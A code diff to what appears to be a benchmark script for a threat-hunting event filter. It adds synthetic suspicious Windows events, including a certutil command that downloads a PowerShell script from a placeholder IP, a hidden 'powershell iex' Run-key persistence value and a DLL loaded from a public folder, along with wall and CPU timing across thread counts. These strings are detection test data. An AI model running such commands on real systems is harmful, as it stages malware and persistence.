@@ -79,9 +79,33 @@ def hunt_templates(pvoid: int) -> list[EventTemplate]:
     ]
 
 
+def hit_templates(pvoid: int) -> list[EventTemplate]:
+    """Suspicious events that some generated rules report."""
+    run = "\\REGISTRY\\MACHINE\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\\svc"
+    return [
+        EventTemplate(event_class=EVENT_CLASS_PROCESS, operation=dp.OP_PROCESS_CREATE,
+                      details=dp.process_create(7100, "C:\\Windows\\System32\\certutil.exe",
+                                                "certutil -urlcache -f http://203.0.113.9/a.ps1 a.ps1")),
+        EventTemplate(event_class=EVENT_CLASS_FILE_SYSTEM, operation=dfs.OP_CREATE_FILE,
+                      details=dfs.fs_detail(pvoid == 8, io=dfs.create_file_io(pvoid == 8, disposition=2),
+                                            path="C:\\Users\\Public\\Downloads\\stage.ps1",
+                                            tail=dfs.create_file_tail(0x40000000))),
+        EventTemplate(event_class=EVENT_CLASS_REGISTRY, operation=dr.OP_REG_SET_VALUE,
+                      details=dr.set_value(run, dr.REG_SZ,
+                                           "powershell -nop -w hidden -c iex\0".encode("utf-16le"))),
+        EventTemplate(event_class=EVENT_CLASS_PROCESS, operation=dp.OP_LOAD_IMAGE,
+                      details=dp.load_image(pvoid, 0x10000, 0x1000, "C:\\Users\\Public\\rundll32.dll")),
+    ]
+
+
+# The usual mix repeated this many times per suspicious event template, so
+# about 1.5% of the events are suspicious.
+DILUTION = 20
+
+
 def write_log(path: Path, n: int) -> None:
     w = mix_writer(True)
-    write_bulk(path, n, mix_templates(8) + hunt_templates(8), writer=w,
+    write_bulk(path, n, (mix_templates(8) + hunt_templates(8)) * DILUTION + hit_templates(8), writer=w,
                process_indices=[1, 2, 3, 4, 5, 6, 7], tids=[100, 101, 102])
 
 
@@ -134,13 +158,14 @@ def generate_rules(n: int, seed: int = 19) -> list[str]:
     return texts
 
 
-def best(fn, repeat: int) -> float:
+def best(fn, repeat: int) -> tuple[float, float]:
+    """The fastest of `repeat` runs after a warm-up: (wall seconds, CPU seconds of all threads)."""
     fn()  # warm-up: page faults of the mapping
     times = []
     for _ in range(repeat):
-        t0 = time.perf_counter()
+        t0, c0 = time.perf_counter(), time.process_time()
         fn()
-        times.append(time.perf_counter() - t0)
+        times.append((time.perf_counter() - t0, time.process_time() - c0))
     return min(times)
 
 
@@ -185,24 +210,40 @@ def main() -> None:
               f"threads={args.threads or 'all'}")
 
         hits: list = []
+        candidates: list = []
 
-        def one_pass() -> None:
-            hits[:] = H.hunt(reader, rules)
+        def row(label: str, wall: float, cpu: float, note: str = "") -> None:
+            print(f"{label:52s} {wall:8.3f} s wall {cpu:8.3f} s CPU   {note}")
 
-        multi_s = best(one_pass, args.repeat)
-        native_s = best(lambda: reader.filter_events_multi(trees, 0, args.threads), args.repeat)
-        sample = trees if not args.separate else trees[: args.separate]
-        t0 = time.perf_counter()
-        separate = [reader.filter_events(t, 0, args.threads) for t in sample]
-        separate_s = (time.perf_counter() - t0) * len(trees) / len(sample)
-        assert separate == reader.filter_events_multi(sample, 0, args.threads)
-        path_s = best(lambda: reader.filter_events(["path", "regex", "\\\\evil[0-9]*\\.exe$"], 0, args.threads),
-                      args.repeat)
-        print(f"{'one-pass hunt (native pass + exact check)':48s} {multi_s:8.3f} s   {len(hits)} hits")
-        print(f"{'  of which the native pass':48s} {native_s:8.3f} s")
-        label = f"{len(trees)} separate filter_events" + (f" (from {len(sample)})" if args.separate else "")
-        print(f"{label:48s} {separate_s:8.3f} s   one pass is {separate_s / multi_s:.1f}x faster")
-        print(f"{'one path-regex scan (floor)':48s} {path_s:8.3f} s   one pass is {multi_s / path_s:.1f}x of it")
+        thread_counts = [args.threads] if args.threads == 1 else [args.threads, 1]
+        for threads in thread_counts:
+            print(f"-- threads={threads or 'all'}")
+
+            def one_pass() -> None:
+                hits[:] = H.hunt(reader, rules, num_threads=threads)
+
+            def native() -> None:
+                candidates[:] = reader.filter_events_multi(trees, 0, threads)
+
+            multi = best(one_pass, args.repeat)
+            nat = best(native, args.repeat)
+            pairs = sum(map(len, candidates))
+            distinct = len({i for c in candidates for i in c})
+            row("one-pass hunt (tavik.hunt.hunt)", *multi, f"{len(hits)} hits")
+            row("  native pass (filter_events_multi)", *nat, f"{pairs} (rule, event) candidates, {distinct} events")
+            row("  Python: read, project, exact check", multi[0] - nat[0], multi[1] - nat[1])
+            sample = trees if not args.separate else trees[: args.separate]
+            t0, c0 = time.perf_counter(), time.process_time()
+            separate = [reader.filter_events(t, 0, threads) for t in sample]
+            scale = len(trees) / len(sample)
+            sep = ((time.perf_counter() - t0) * scale, (time.process_time() - c0) * scale)
+            assert separate == reader.filter_events_multi(sample, 0, threads)
+            path = best(lambda: reader.filter_events(["path", "regex", "\\\\evil[0-9]*\\.exe$"], 0, threads),
+                        args.repeat)
+            label = f"{len(trees)} separate filter_events" + (f" (from {len(sample)})" if args.separate else "")
+            row(label, *sep, f"one pass is {sep[0] / multi[0]:.1f}x faster (CPU {sep[1] / multi[1]:.1f}x)")
+            row("one path-regex scan (floor)", *path,
+                f"one pass is {multi[0] / path[0]:.1f}x of it (CPU {multi[1] / path[1]:.1f}x)")
 
         peaks = []
         for f in (small, log):
